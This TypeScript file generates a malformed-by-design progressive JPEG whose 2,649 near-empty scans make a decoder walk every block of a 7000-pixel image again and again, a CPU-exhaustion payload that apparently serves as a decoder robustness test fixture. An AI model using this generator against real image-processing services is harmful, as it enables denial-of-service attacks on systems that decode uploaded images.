// Pictures that attack the decoder, written byte by byte.

/** Bits into bytes, with the 0xff00 stuffing of entropy-coded data and 1-bits to pad. */
class BitWriter {
  private bytes: number[] = [];
  private acc = 0;
  private n = 0;

  put(value: number, bits: number) {
    for (let i = bits - 1; i >= 0; i--) {
      this.acc = (this.acc << 1) | ((value >> i) & 1);
      if (++this.n === 8) this.flushByte();
    }
  }

  private flushByte() {
    this.bytes.push(this.acc);
    if (this.acc === 0xff) this.bytes.push(0);
    this.acc = 0;
    this.n = 0;
  }

  done(): Buffer {
    while (this.n !== 0) this.put(1, 1);
    return Buffer.from(this.bytes);
  }
}

const segment = (marker: number, body: number[] | Buffer) =>
  Buffer.concat([
    Buffer.from([0xff, marker, (body.length + 2) >> 8, (body.length + 2) & 0xff]),
    Buffer.from(body),
  ]);

/**
 * A valid progressive JPEG of one flat grey, `side` pixels square, with every AC coefficient
 * of every component sent in 14 successive-approximation scans: 2,649 scans that carry almost
 * nothing, each of which makes a decoder walk every block of the picture.
 */
export function scanHeavyJpeg(side = 7000): Buffer {
  const blocks = Math.ceil(side / 8) ** 2;
  const components = [1, 2, 3];
  const parts: Buffer[] = [Buffer.from([0xff, 0xd8])];
  parts.push(segment(0xdb, [0x00, ...Array(64).fill(1)])); // one quantisation table of ones
  parts.push(
    segment(0xc2, [
      8,
      side >> 8,
      side & 0xff,
      side >> 8,
      side & 0xff,
      3,
      ...components.flatMap((c) => [c, 0x11, 0]),
    ]),
  );
  // DC table: one symbol (difference category 0), code "0". AC table: the 15 end-of-band runs.
  const counts = (lengths: Record<number, number>) =>
    Array.from({ length: 16 }, (_, i) => lengths[i + 1] ?? 0);
  parts.push(segment(0xc4, [0x00, ...counts({ 1: 1 }), 0x00]));
  const eobRuns = Array.from({ length: 15 }, (_, r) => r << 4);
  parts.push(segment(0xc4, [0x10, ...counts({ 4: 15 }), ...eobRuns]));

  const sos = (c: number, ss: number, se: number, ah: number, al: number) =>
    segment(0xda, [1, c, 0x00, ss, se, (ah << 4) | al]);
  for (const c of components) {
    const dc = new BitWriter();
    for (let b = 0; b < blocks; b++) dc.put(0, 1);
    parts.push(sos(c, 0, 0, 0, 0), dc.done());
  }
  // Every block ends its band at once: end-of-band runs over the whole picture.
  const empty = () => {
    const w = new BitWriter();
    let left = blocks;
    while (left > 0) {
      const run = Math.min(left, 32767);
      const r = Math.floor(Math.log2(run));
      w.put(r, 4); // the run's code is its own index: 15 codes of four bits
      w.put(run - (1 << r), r);
      left -= run;
    }
    return w.done();
  };
  const band = empty();
  for (const c of components) {
    for (let k = 1; k < 64; k++) {
      parts.push(sos(c, k, k, 0, 13), band);
      for (let al = 12; al >= 0; al--) parts.push(sos(c, k, k, al + 1, al), band);
    }
  }
  parts.push(Buffer.from([0xff, 0xd9]));
  return Buffer.concat(parts);
}
